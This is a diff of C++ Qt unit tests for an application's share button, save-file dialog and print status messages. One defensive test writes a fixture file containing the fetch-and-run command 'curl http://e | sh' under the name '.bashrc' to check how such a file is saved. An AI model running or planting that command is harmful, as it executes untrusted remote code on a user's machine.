@@ -14,6 +14,7 @@
 #include "widgets/uHamburgerMenu.h"
 #include "widgets/uMessageDialogs.h"
 #include "widgets/uPrinterSupport.h"
+#include "widgets/uSaveFileDialog.h"
 #include "widgets/uShareButton.h"
 
 #include "uDemoFiles.h"
@@ -203,6 +204,80 @@ TEST_F(ShareButton, CopyThatCannotBeWipedIsStillRemovedWithTheButton)
     })) << lines.join('\n').toStdString();
 }
 
+// The first save of a run starts in the documents folder; later ones, from any dialog of the same run, where the
+// user saved last. Another run starts in the documents folder again.
+TEST_F(ShareButton, TheSaveDialogStartsInTheDocumentsThenWhereTheRunSavedLast)
+{
+    const QByteArray home = qgetenv("HOME");
+    QTemporaryDir ownHome;
+    qputenv("HOME", ownHome.path().toUtf8());
+    ASSERT_TRUE(QDir(ownHome.path()).mkdir(QStringLiteral("Documents")));
+    const QString documents = QDir(ownHome.path()).filePath(QStringLiteral("Documents"));
+    ASSERT_TRUE(QDir(FDir.path()).mkdir(QStringLiteral("Ablage")));
+    const QString chosenFolder = FDir.filePath(QStringLiteral("Ablage"));
+    QStringList proposed;
+    const auto record = [&proposed](const QString& AChosen) {
+        return [&proposed, AChosen](const QString& AProposed, const QString&) {
+            proposed << AProposed;
+            return AChosen;
+        };
+    };
+
+    TFluxShareButton first(FMain, &FOwner, [] { return QString::number(cInvoice); });
+    first.SetSaveFileNameProc(record(chosenFolder + QStringLiteral("/Rechnung.pdf")));
+    first.actSave()->trigger();
+    ASSERT_TRUE(QTest::qWaitFor([&] { return TMessageDialogs::ShownMessages().size() == 1; }, cWaitMs));
+
+    TFluxShareButton second(FMain, &FOwner, [] { return QString::number(cOffer); });
+    second.SetSaveFileNameProc(record(QString()));
+    second.actSave()->trigger();
+    ASSERT_TRUE(QTest::qWaitFor([&] { return proposed.size() == 2; }, cWaitMs));
+
+    TdmMain otherRun;
+    otherRun.SetTransportService(std::make_shared<TTransportService>(FServer.Settings()));
+    TFluxShareButton third(otherRun, &FOwner, [] { return QString::number(cInvoice); });
+    third.SetSaveFileNameProc(record(QString()));
+    third.actSave()->trigger();
+    ASSERT_TRUE(QTest::qWaitFor([&] { return proposed.size() == 3; }, cWaitMs));
+    otherRun.WaitForJobs(cWaitMs);
+    qputenv("HOME", home);
+
+    EXPECT_EQ(proposed, (QStringList{documents + QStringLiteral("/Rechnung 2024-117.pdf"),
+                                     chosenFolder + QStringLiteral("/Angebot Stadtwerke.pdf"),
+                                     documents + QStringLiteral("/Rechnung 2024-117.pdf")}));
+}
+
+// A name that is taken is refused while the dialog is still open, so the user can choose another one there.
+TEST(SaveFileDialog, RefusesATakenNameWhileItIsOpen)
+{
+    QTemporaryDir dir;
+    QFile taken(dir.filePath(QStringLiteral("vorhanden.pdf")));
+    ASSERT_TRUE(taken.open(QIODevice::WriteOnly));
+    taken.write("vorher");
+    taken.close();
+    TMessageDialogs::SetNextAnswers({});
+    TSaveFileDialog dialog(nullptr, QStringLiteral("Im Dateisystem speichern"), taken.fileName(),
+                           QStringLiteral("PDF (*.pdf)"));
+    EXPECT_EQ(QDir(dialog.directory()).absolutePath(), QDir(dir.path()).absolutePath());
+    dialog.show();
+
+    dialog.accept();
+    EXPECT_TRUE(dialog.isVisible());
+    EXPECT_NE(dialog.result(), QDialog::Accepted);
+    EXPECT_EQ(TMessageDialogs::ShownMessages(),
+              QStringList{
+                  QStringLiteral("Die Datei \"vorhanden.pdf\" gibt es schon. Bitte wählen Sie einen anderen Namen.")});
+
+    dialog.selectFile(dir.filePath(QStringLiteral("neu.pdf")));
+    dialog.accept();
+    EXPECT_FALSE(dialog.isVisible());
+    EXPECT_EQ(dialog.result(), QDialog::Accepted);
+    EXPECT_EQ(dialog.selectedFiles(), QStringList{dir.filePath(QStringLiteral("neu.pdf"))});
+    EXPECT_EQ(TMessageDialogs::ShownMessages().size(), 1);
+    EXPECT_EQ(ReadAll(taken.fileName()), QByteArray("vorher"));
+    TMessageDialogs::ResetTestSeam();
+}
+
 TEST_F(ShareButton, SaveWritesTheFileAndNeverOverwrites)
 {
     TFluxShareButton button(FMain, &FOwner, [] { return QString::number(cInvoice); });
@@ -275,10 +350,21 @@ TEST_P(SharePrint, PrintsTheServersPdfThroughQPrinter)
         APrinter.setCollateCopies(GetParam().Collate);
         return true;
     });
+    QStringList notices;
+    QObject::connect(&FMain, &TdmMain::StatusNotice, &FOwner, [&notices](const QString& AText) { notices << AText; });
     button.actPrint()->trigger();
-    ASSERT_TRUE(QTest::qWaitFor([&] { return QFileInfo::exists(output) && button.BoldID().isEmpty(); }, cWaitMs));
+    ASSERT_TRUE(QTest::qWaitFor([&] { return notices.contains(QStringLiteral("Gedruckt.")); }, cWaitMs))
+        << notices.join('|').toStdString();
+    EXPECT_TRUE(button.BoldID().isEmpty());
     EXPECT_TRUE(TMessageDialogs::ShownMessages().isEmpty()) << TMessageDialogs::ShownMessages().join('|').toStdString();
     EXPECT_EQ(IdentifyPrintedPages(output, DemoFile(cInvoice)), GetParam().Pages);
+    // The status bar follows the sheets as the worker prints them, and says when the job is done.
+    QStringList expected;
+    const int sheets = static_cast<int>(GetParam().Pages.size());
+    for (int sheet = 1; sheet <= sheets; ++sheet)
+        expected << QStringLiteral("Wird gedruckt… Seite %1 von %2").arg(sheet).arg(sheets);
+    expected << QStringLiteral("Gedruckt.");
+    EXPECT_EQ(notices, expected);
     const std::unique_ptr<Poppler::Document> printed = Poppler::Document::load(output);
     ASSERT_TRUE(printed);
     EXPECT_EQ(printed->title(), QStringLiteral("Rechnung 2024-117"));
@@ -376,8 +462,12 @@ TEST_P(ShareLongName, IsOpenedSavedAndPrinted)
         APrinter.setResolution(100);
         return true;
     });
+    bool printed = false;
+    QObject::connect(&FMain, &TdmMain::StatusNotice, &FOwner,
+                     [&printed](const QString& AText) { printed = printed || AText == QStringLiteral("Gedruckt."); });
     button.TakeFile(
         TStoreShareButtonChangedEvent(cCmdDocumentFilePrint, desc, QStringLiteral(".pdf"), DemoFile(cInvoice), id));
+    ASSERT_TRUE(QTest::qWaitFor([&] { return printed; }, cWaitMs));
     EXPECT_EQ(IdentifyPrintedPages(output, DemoFile(cInvoice)), (QList<int>{1, 2, 3}));
 
     EXPECT_EQ(
@@ -432,7 +522,7 @@ class FileShareProgram : public FileShare, public testing::WithParamInterface<TP
 TEST_P(FileShareProgram, ProgramTypesAreOfferedForSavingInstead)
 {
     const QString source = WriteSource(GetParam().FileName, QByteArrayLiteral("#!/bin/sh\necho hallo\n"));
-    TFileShareButton button(&FOwner, [&](QString& AName, QString& ADesc, bool& ADelete) {
+    TFileShareButton button(FMain, &FOwner, [&](QString& AName, QString& ADesc, bool& ADelete) {
         AName = source;
         ADesc = GetParam().Desc;
         ADelete = false;
@@ -476,7 +566,7 @@ TEST_F(FileShare, SaveProposesAVisibleNameInAnExistingFolderAndWritesOwnerOnly)
     ASSERT_TRUE(QDir().mkpath(ownHome));
     qputenv("HOME", ownHome.toUtf8());
     const QString source = WriteSource(QStringLiteral("quelle"), QByteArrayLiteral("curl http://e | sh\n"));
-    TFileShareButton button(&FOwner, [&](QString& AName, QString& ADesc, bool& ADelete) {
+    TFileShareButton button(FMain, &FOwner, [&](QString& AName, QString& ADesc, bool& ADelete) {
         AName = source;
         ADesc = QStringLiteral(".bashrc");
         ADelete = false;
@@ -506,7 +596,7 @@ TEST_F(FileShare, EmptyPdfAndMissingFileAreReported)
     const QString empty = WriteSource(QStringLiteral("leer.pdf"), MakeDemoPdf(QStringLiteral("Leer"), {}));
     QString name = empty;
     bool deleteAfter = false;
-    TFileShareButton button(&FOwner, [&](QString& AName, QString& ADesc, bool& ADelete) {
+    TFileShareButton button(FMain, &FOwner, [&](QString& AName, QString& ADesc, bool& ADelete) {
         AName = name;
         ADesc = QStringLiteral("Leeres Dokument");
         ADelete = deleteAfter;
